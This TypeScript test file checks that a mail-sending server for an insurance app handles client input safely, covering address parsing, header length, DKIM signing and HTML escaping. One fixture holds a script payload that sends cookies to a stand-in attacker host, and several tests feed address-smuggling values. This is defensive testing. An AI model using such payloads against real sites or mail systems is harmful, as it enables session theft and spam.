/*
 * These tests post client submissions to a running test server and judge the mail that results by
 * its envelope, its raw lines and its parsed parts. One server and one SMTP peer serve the whole
 * file. The signing key has to be on disk before that server starts, because the settings name its
 * path. Most checks read the mail through a helper that demands exactly one delivery, so a test
 * counts on an empty peer when it begins. Changes to the shared database have to be undone within
 * the test that makes them.
 */
import { assert, describe, expect, it } from 'vitest';
import { generateKeyPairSync } from 'node:crypto';
import { mkdtempSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
// The path mailauth's README gives for its DKIM verification: its published interface, not an internal file.
import { dkimVerify } from 'mailauth/lib/dkim/verify.js';
import { startMailingTestServer, demoAgency } from './harness.ts';
import { MAIL_FAILURE } from '../src/mail/mail-error.ts';
import { startSmtpTestPeer } from './smtp-test-peer.ts';
import { startTestServer } from './harness.ts';
import type { ReceivedMail } from './smtp-test-peer.ts';
import { present } from './present.ts';

const agency = demoAgency().agency as { contact_email: string };
/**
 * The pair is made anew on each run. The private half reaches the server through a file, the
 * public half reaches the verifier as a DNS record, so a passing signature shows that the server
 * used this key.
 */
const { privateKey, publicKey } = generateKeyPairSync('rsa', { modulusLength: 2048 });
const keyFile = join(mkdtempSync(join(tmpdir(), 'dkim-')), 'key.pem');
writeFileSync(keyFile, privateKey.export({ type: 'pkcs8', format: 'pem' }));
/**
 * The p= tag takes the bare base64 of the DER key, without the PEM header and footer lines.
 */
const DKIM_RECORD = `v=DKIM1; k=rsa; p=${publicKey.export({ type: 'spki', format: 'der' }).toString('base64')}`;

/**
 * The two sender addresses differ on purpose of comparison: a change request must leave from the
 * first and an accident notice from the second, and a mix-up would show in the From checks.
 */
const settings = {
  mailRateLimit: 0,
  mailSenderAddress: 'requests@halvora.example.net',
  systemSenderAddress: 'reports@halvora.example.net',
  dkimDomain: 'halvora.example.net',
  dkimSelector: 'mail2026',
  dkimKeyFile: keyFile,
};
const { srv, peer } = await startMailingTestServer(settings);

const QUOTE = { appId: '55', senderName: 'Jo Client', phone: '555-0101', email: 'jo@example.org', insuranceType: ['Auto'], personalMessage: 'Two cars.' };
const CHANGE = { appId: '55', changeType: 'Add a driver', holderName: 'Jo Client', phone: '555-0199', email: 'jo@example.org', personalMessage: 'My son.' };
const SHARE = { appId: '55', email: 'friend@example.org', senderName: 'Jo Client', personalMessage: 'Try this app' };
const INVENTORY = { appId: '55', clientToEmail: 'jo@example.org', policyHolder: 'Jo Client', policyNumber: 'PA-1', inventoryObject: '[]' };

/**
 * Fails on no mail as well as on two, so a test can't go on to read a mail left by another post. A
 * test that sends twice has to reset the peer in between or read the list itself.
 */
const received = (): ReceivedMail => {
  expect(peer.received).toHaveLength(1);
  return present(peer.received[0], 'the delivered mail');
};
/**
 * The header ends at the first empty line. Folded continuation lines stay separate entries, which
 * is what a limit on line length needs.
 */
const headerLines = (m: ReceivedMail) => (m.raw.split('\r\n\r\n')[0] ?? '').split('\r\n');

/** The signatures of a message, checked against the published key, which every name asked for finds. */
async function signatures(m: ReceivedMail) {
  // The resolver answers any name with the same record, so a pass alone says nothing about the
  // selector. The names are therefore collected and returned for a check of their own.
  const names: string[] = [];
  const result = await dkimVerify(Buffer.from(m.raw), {
    resolver: async (name) => {
      names.push(name);
      // A TXT answer is a list of records, each a list of string chunks; this is one record in one
      // chunk.
      return [[DKIM_RECORD]];
    },
  });
  return { results: result.results.map((r) => [r.signingDomain, r.status.result]), names };
}

describe('the addresses a client types', () => {
  it('reduces a display-name form to its address, in the envelope, the headers and the body', async () => {
    expect((await srv.post('requestChange', { ...CHANGE, email: 'Evil Person <evil@example.com>' })).json()).toMatchObject({ emailSent: 'yes' });
    const m = received();
    // The client's address may stand only in Reply-To. From keeps the app's own name and the
    // configured sender.
    expect(m.parsed.from?.value).toEqual([{ name: 'Halvora pro app', address: settings.mailSenderAddress }]);
    expect(m.parsed.replyTo?.value).toEqual([{ name: '', address: 'evil@example.com' }]);
    expect(m.parsed.text).toContain('Policy holders Email: evil@example.com\n');
    expect(m.raw).not.toContain('Evil Person');
  });

  it.each([
    ['requestChange', CHANGE, 'email'],
    ['getQuote', QUOTE, 'email'],
    ['shareAppWithFriend', SHARE, 'email'],
  ])('%s takes two addresses, or a malformed one, as a field not filled in', async (op, fields, name) => {
    // The second value is a single quoted local part that contains a comma and an @, so code that
    // splits at commas would read it as two addresses.
    for (const bad of ['zoe@example.org, evil@example.com', '"zoe@example.org, evil"@example.com', 'jo at example.org']) {
      expect((await srv.post(op, { ...fields, [name]: bad })).text, bad).toBe('null');
    }
    // Checked after the loop, so it covers the three refused posts together.
    expect(peer.received).toHaveLength(0);
  });

  it('refers a friend only with one valid address for the friend', async () => {
    const refer = { appId: '55', firstName: 'Sam', lastName: 'Lee', friendPhone: '555', senderFirstName: 'Jo', senderLastName: 'C', senderMessage: 'Hi' };
    // The refused form goes first: had it sent a mail, the single-mail check at the end would
    // count two.
    expect((await srv.post('referAFriend', { ...refer, friendEmail: 'sam@example.org, other@example.org' })).text).toBe('null');
    expect((await srv.post('referAFriend', { ...refer, friendEmail: 'Sam Lee <sam@example.org>' })).json()).toMatchObject({ emailSent: 'yes' });
    expect(received().parsed.text).toContain('Email Address: sam@example.org\n');
  });

  it('sends an international domain in its ASCII form', async () => {
    await srv.post('shareAppWithFriend', { ...SHARE, email: 'kim@bücher.de' });
    // The peer shows the envelope's domain in Unicode again; the message shows what went.
    expect(received().raw).toMatch(/^To: kim@xn--bcher-kva\.de\r$/m);
    peer.reset();
    // The reply repeats the address as the client typed it, although the header of the mail
    // carries the xn-- form.
    expect((await srv.post('shareAppWithFriend', { ...SHARE, email: 'kim@bücher.de' })).json()).toEqual({
      emailSent: 'yes',
      message: 'Thank you for sharing your Halvora pro app with kim@bücher.de',
    });
  });

  it('sends an international local part only with SMTPUTF8, and refuses it with a clear reason to a relay without', async () => {
    await srv.post('shareAppWithFriend', { ...SHARE, email: 'josé@example.org' });
    expect(received()).toMatchObject({ envelopeTo: ['josé@example.org'], smtpUtf8: true });

    // The relay's abilities belong to the peer and the transport is a server setting, so this case
    // needs a second pair of both.
    const plain = await startSmtpTestPeer({ smtpUtf8: false });
    const other = await startTestServer({ settings: { ...settings, mailTransport: plain.url } });
    try {
      const r = await other.post('shareAppWithFriend', { ...SHARE, email: 'josé@example.org' });
      expect(r.json()).toEqual({ status: false, message: 'Email was unsuccessful ', description: MAIL_FAILURE.noSmtpUtf8 });
      expect(plain.received).toHaveLength(0);
    } finally {
      await other.close();
      await plain.close();
    }
  });

  it('announces an inventory whose client address is not one mailbox, with nothing to answer to', async () => {
    // Unlike the operations above, this one accepts the bad address: the submission succeeds and
    // only the Reply-To header is left out.
    expect((await srv.post('addInventoryItem', { ...INVENTORY, clientToEmail: 'a@example.org, b@example.org' })).json()).toMatchObject({ status: true });
    const m = received();
    expect(m.envelopeFrom).toBe(settings.mailSenderAddress);
    expect(m.parsed.replyTo).toBeUndefined();
  });
});

describe('the client’s name in a header', () => {
  it('never shows as an address', async () => {
    await srv.post('addAccident', { appId: '55', policyHolder: 'security@harborpoint.example.com', policyNumber: 'PA-1', accident: '{}' });
    const m = received();
    expect(m.parsed.from?.value).toEqual([{ name: 'security at harborpoint.example.com', address: settings.systemSenderAddress }]);
    // The raw line is checked too, because parsing strips the quotes around the name.
    expect(m.raw).toMatch(/^From: "security at harborpoint\.example\.com" <reports@halvora\.example\.net>\r$/m);
  });

  // The lengths come to 1,499, 1,500 and 1,494 characters. A header can be folded only at white
  // space, so the run of J has to be broken up by encoding. The third name takes 16 octets for
  // every 13 characters, which makes octets and characters differ.
  it.each([
    ['with spaces', 'Jo Client '.repeat(150).trim()],
    ['without a space', 'J'.repeat(1500)],
    ['outside ASCII', 'Zoë Ångström '.repeat(115).trim()],
  ])('of 1,500 characters %s gives no header line over 998 octets, and the subject decodes whole', async (_label, name) => {
    await srv.post('requestChange', { ...CHANGE, holderName: name });
    await srv.post('simpleEmail', { appId: '55', senderName: name, email: 'jo@example.org', personalMessage: 'Hello' });
    // The policy holder's name is stored too, in a column of 255 characters.
    await srv.post('addAccident', { appId: '55', policyHolder: [...name].slice(0, 255).join(''), policyNumber: 'PA-1', accident: '{}' });
    const [change, contact, accident] = peer.received;
    // Besides failing on a missing mail, the assert narrows the three types for the lines below.
    assert(change && contact && accident, 'three mails delivered');
    for (const m of [change, contact, accident]) {
      // Counted in bytes, not characters, and without the CRLF that the split removed.
      for (const line of headerLines(m)) expect(Buffer.byteLength(line)).toBeLessThanOrEqual(998);
    }
    // Equality with the full name shows that folding and encoding neither dropped nor added a
    // character.
    expect(change.parsed.subject).toBe(`${name} is requesting a change.`);
    expect(contact.parsed.subject).toBe(`${name} is contacting you from your Halvora pro app via contact form.`);
    expect(accident.parsed.from?.value[0]?.name).toBe([...name].slice(0, 255).join(''));
  });
});

describe('what mail systems read', () => {
  it('marks the mails that no person wrote, and gives the sharing mail a way to hear no more', async () => {
    await srv.post('shareAppWithFriend', SHARE);
    await srv.post('getQuote', QUOTE);
    await srv.post('addInventoryItem', INVENTORY);
    const [share, quote, notice] = peer.received;
    assert(share && quote && notice, 'three mails delivered');
    expect(share.parsed.headers.get('auto-submitted')).toBe('auto-generated');
    expect(notice.parsed.headers.get('auto-submitted')).toBe('auto-generated');
    expect(quote.parsed.headers.get('auto-submitted')).toBeUndefined();
    // The dots of the address are escaped so that they match only dots.
    expect(share.raw).toMatch(new RegExp(`^List-Unsubscribe: <mailto:${agency.contact_email.replace(/\./g, '\\.')}>\r$`, 'm'));
    // The range \x21 to \x7e is printable ASCII without the space, so a blank or a non-ASCII
    // character in a Message-ID fails.
    for (const m of [share, quote, notice]) expect(m.parsed.messageId).toMatch(/^<[\x21-\x7e]+@[\x21-\x7e]+>$/);
  });

  it('keeps NUL and other control characters out of a 7bit body', async () => {
    await srv.post('simpleEmail', { appId: '55', email: 'jo@example.org', personalMessage: 'Hello\x00 there\x07\x1b!' });
    const m = received();
    expect(m.raw).toMatch(/^Content-Transfer-Encoding: 7bit\r$/m);
    // NUL, BEL and ESC vanish without a replacement, while the ordinary space after the NUL stays.
    expect(m.parsed.text).toBe('Hello there!\n');
  });

  it('signs every mail with a DKIM signature that verifies', async () => {
    await srv.post('getQuote', QUOTE);
    // The second mail comes from the system sender, so both kinds of sender are covered by the
    // loop.
    await srv.post('addAccident', { appId: '55', policyHolder: 'Jo', policyNumber: 'PA-1', accident: '{}' });
    for (const m of peer.received) {
      const { results, names } = await signatures(m);
      expect(results).toEqual([['halvora.example.net', 'pass']]);
      // The name asked for is the selector, then _domainkey, then the signing domain, as the
      // settings give them.
      expect(names).toEqual(['mail2026._domainkey.halvora.example.net']);
    }
  });

  it('sends as an agency with a sender address of its own, signed for its domain too', async () => {
    await srv.db.query("UPDATE halvora SET sender_address = 'office@harborpoint.example.com' WHERE id = 55");
    try {
      await srv.post('getQuote', QUOTE);
      const m = received();
      expect(m.envelopeFrom).toBe('office@harborpoint.example.com');
      expect(m.parsed.from?.value).toEqual([{ name: 'Halvora pro app', address: 'office@harborpoint.example.com' }]);
      expect(m.parsed.replyTo?.value).toEqual([{ name: '', address: 'jo@example.org' }]);
      // Both signatures are checked against the one record, so the same key has to sign for both
      // domains. The order matters to toEqual: the configured domain first, then the agency's.
      expect((await signatures(m)).results).toEqual([
        ['halvora.example.net', 'pass'],
        ['harborpoint.example.com', 'pass'],
      ]);
    } finally {
      // The row is shared with the tests that follow, which expect the configured sender again, so
      // it is restored even after a failure.
      await srv.db.query('UPDATE halvora SET sender_address = NULL WHERE id = 55');
    }
  });
});

describe('a client’s text that holds markup', () => {
  it('reaches the agency with no script, no remote picture and no link, and every field in the HTML part', async () => {
    const comment =
      '<html><script>fetch("https://evil.example/"+document.cookie)</script><img src="https://tracker.example/p.gif"><a href="https://phish.example">Log in</a></html>';
    await srv.post('getQuote', { ...QUOTE, personalMessage: comment });
    const m = received();
    const html = String(m.parsed.html);
    // The client's markup stands in the HTML as text: no element of it is left.
    expect(html).not.toMatch(/<(script|img|a)\b/i);
    for (const field of [
      'Name: Jo Client',
      'Phone Number: 555-0101',
      'Email Address: jo@example.org',
      'Insurance Types: Auto',
      'Comment: &lt;html&gt;&lt;script&gt;',
    ]) {
      expect(html).toContain(field);
    }
    // The text part keeps the comment character for character; escaping belongs to the HTML part
    // alone.
    expect(m.parsed.text).toContain(`Comment: ${comment}`);
    expect(m.parsed.text).toContain('Name: Jo Client');
  });
});
